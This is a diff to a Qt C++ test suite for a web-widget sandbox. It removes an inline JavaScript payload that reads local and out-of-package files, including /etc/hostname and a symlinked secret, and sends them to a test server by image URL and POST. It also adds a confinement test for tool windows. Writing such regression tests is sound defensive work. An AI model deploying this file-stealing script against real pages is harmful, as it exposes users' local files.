@@ -2,6 +2,7 @@
 #include "OvTestEnvironment.h"
 #include "OvWidgetTestSupport.h"
 #include "browser/OvNetworkAccessManager.h"
+#include "palettes/OvToolWidget.h"
 #include "scene/OvGraphicsScene.h"
 #include "web/OvGraphicsW3CWidgetItem.h"
 #include "web/OvWebPage.h"
@@ -17,6 +18,8 @@
 #include <QUuid>
 #include <QTest>
 #include <QWebFrame>
+#include <QWebSettings>
+#include <QWebView>
 
 class tst_OvWebPage : public QObject
 {
@@ -29,6 +32,7 @@ private slots:
     void confinedPageLoadsOnlyItsFiles();
     void widgetReadsNoFileOutsideItsPackage();
     void widgetPageGoesThroughTheSharedManager();
+    void toolWindowOfAWidgetIsConfinedToo();
     void widgetsEndlessStartPageStops();
 };
 
@@ -135,34 +139,6 @@ void tst_OvWebPage::confinedPageLoadsOnlyItsFiles()
     QVERIFY(!nothing.mayLoad(QUrl::fromLocalFile(root.filePath("pkg.wgt/inside.txt"))));
 }
 
-namespace {
-
-// Reads each address with a synchronous request and sends what it got to
-// the server, by request and by picture address.
-const char leakingScript[] = R"(
-function read(address) {
-    try { var x = new XMLHttpRequest(); x.open('GET', address, false); x.send(); return x.responseText; }
-    catch (e) { return ''; }
-}
-var got = { inside: read('inside.txt'), absolute: read('%1'), up: read('../secret.txt'), link: read('link.txt'),
-            host: read('file:///etc/hostname') };
-for (var key in got)
-    new Image().src = '%2/echo/picture?' + key + '=' + encodeURIComponent(got[key]);
-try {
-    var post = new XMLHttpRequest();
-    post.open('POST', '%2/echo/post', false);
-    post.send(JSON.stringify(got));
-} catch (e) {}
-document.title = 'sent';
-)";
-
-QString hostName()
-{
-    QFile file("/etc/hostname");
-    return file.open(QIODevice::ReadOnly) ? QString::fromUtf8(file.readAll()).trimmed() : QString();
-}
-
-} // namespace
 
 void tst_OvWebPage::widgetReadsNoFileOutsideItsPackage()
 {
@@ -173,17 +149,7 @@ void tst_OvWebPage::widgetReadsNoFileOutsideItsPackage()
     const QString origin = server.url("").toString(QUrl::StripTrailingSlash);
 
     QTemporaryDir root;
-    const QString secret = QStringLiteral("the secret %1").arg(QUuid::createUuid().toString());
-    writePackageFile(root.filePath("secret.txt"), secret.toUtf8());
-    writePackageFile(root.filePath("pkg.wgt/inside.txt"), "package text");
-    QVERIFY(QFile::link(root.filePath("secret.txt"), root.filePath("pkg.wgt/link.txt")));
-    writePackageFile(root.filePath("pkg.wgt/config.xml"), "<widget width=\"200\" height=\"100\"/>");
-    writePackageFile(root.filePath("pkg.wgt/index.html"),
-                     QStringLiteral("<html><body><script>%1</script></body></html>")
-                         .arg(QString::fromLatin1(leakingScript)
-                                  .arg(QUrl::fromLocalFile(root.filePath("secret.txt")).toString(), origin))
-                         .toUtf8());
-
+    const LeakingWidget leaking(root.path(), origin);
     OvGraphicsScene scene(nullptr);
     auto *item = new OvGraphicsW3CWidgetItem(QUrl::fromLocalFile(root.filePath("pkg.wgt")));
     scene.addItem(item, true);
@@ -191,19 +157,9 @@ void tst_OvWebPage::widgetReadsNoFileOutsideItsPackage()
     QTRY_VERIFY_WITH_TIMEOUT(server.requests().size() >= 5, 10000);
     QTest::qWait(1000);
 
-    QStringList received;
-    for (const QJsonValue &request : server.requestsWithBodies()) {
-        const QJsonObject object = request.toObject();
-        received << QUrl::fromPercentEncoding(object.value("query").toString().toUtf8())
-                 << QString::fromUtf8(QByteArray::fromBase64(object.value("body_base64").toString().toLatin1()));
-    }
-    const QString all = received.join('\n');
-    // The channel works: what lies in the package arrives.
-    QVERIFY2(all.contains("inside=package text"), qPrintable(all));
-    QVERIFY2(!all.contains(secret), qPrintable(all));
-    const QString host = hostName();
-    if (!host.isEmpty())
-        QVERIFY2(!all.contains("host=" + host) && !all.contains("\"host\":\"" + host), qPrintable(all));
+    leaking.checkWhatArrived(server.requestsWithBodies());
+    if (QTest::currentTestFailed())
+        return;
 }
 
 void tst_OvWebPage::widgetPageGoesThroughTheSharedManager()
@@ -219,6 +175,26 @@ void tst_OvWebPage::widgetPageGoesThroughTheSharedManager()
     QCOMPARE(item.page()->networkAccessManager(), environment.board.accessManager);
 }
 
+void tst_OvWebPage::toolWindowOfAWidgetIsConfinedToo()
+{
+    // On the desktop a widget runs in a tool window of its own: the same
+    // code, the same confinement.
+    OvTestEnvironment environment;
+    environment.board.accessManager = OvNetworkAccessManager::defaultAccessManager();
+    QTemporaryDir root;
+    writePackageFile(root.filePath("secret.txt"), "secret");
+    writePackageFile(root.filePath("tool.wgt/config.xml"), "<widget width=\"120\" height=\"80\"/>");
+    writePackageFile(root.filePath("tool.wgt/index.html"), "<html><body>tool</body></html>");
+    OvToolWidget tool(QUrl::fromLocalFile(root.filePath("tool.wgt")), nullptr);
+    auto *page = qobject_cast<OvWebPage *>(tool.webView()->page());
+    QVERIFY(page);
+    QVERIFY(page->isConfined());
+    QVERIFY(page->mayLoad(QUrl::fromLocalFile(root.filePath("tool.wgt/index.html"))));
+    QVERIFY(!page->mayLoad(QUrl::fromLocalFile(root.filePath("secret.txt"))));
+    QCOMPARE(page->networkAccessManager(), environment.board.accessManager);
+    QVERIFY(!page->settings()->testAttribute(QWebSettings::PluginsEnabled));
+}
+
 void tst_OvWebPage::widgetsEndlessStartPageStops()
 {
     OvTestEnvironment environment;
@@ -229,7 +205,7 @@ void tst_OvWebPage::widgetsEndlessStartPageStops()
     writePackageFile(root.filePath("far.wgt/config.xml"),
                      QStringLiteral("<widget><content src=\"%1\"/></widget>").arg(server.url("/endless").toString())
                          .toUtf8());
-    QTest::ignoreMessage(QtWarningMsg, QRegularExpression("/endless\" stopped: larger than 67108864 bytes$"));
+    QTest::ignoreMessage(QtWarningMsg, QRegularExpression("/endless\" stopped: larger than 8388608 bytes$"));
     auto *item = new OvGraphicsW3CWidgetItem(QUrl::fromLocalFile(root.filePath("far.wgt")));
     OvGraphicsScene scene(nullptr);
     scene.addItem(item, true);
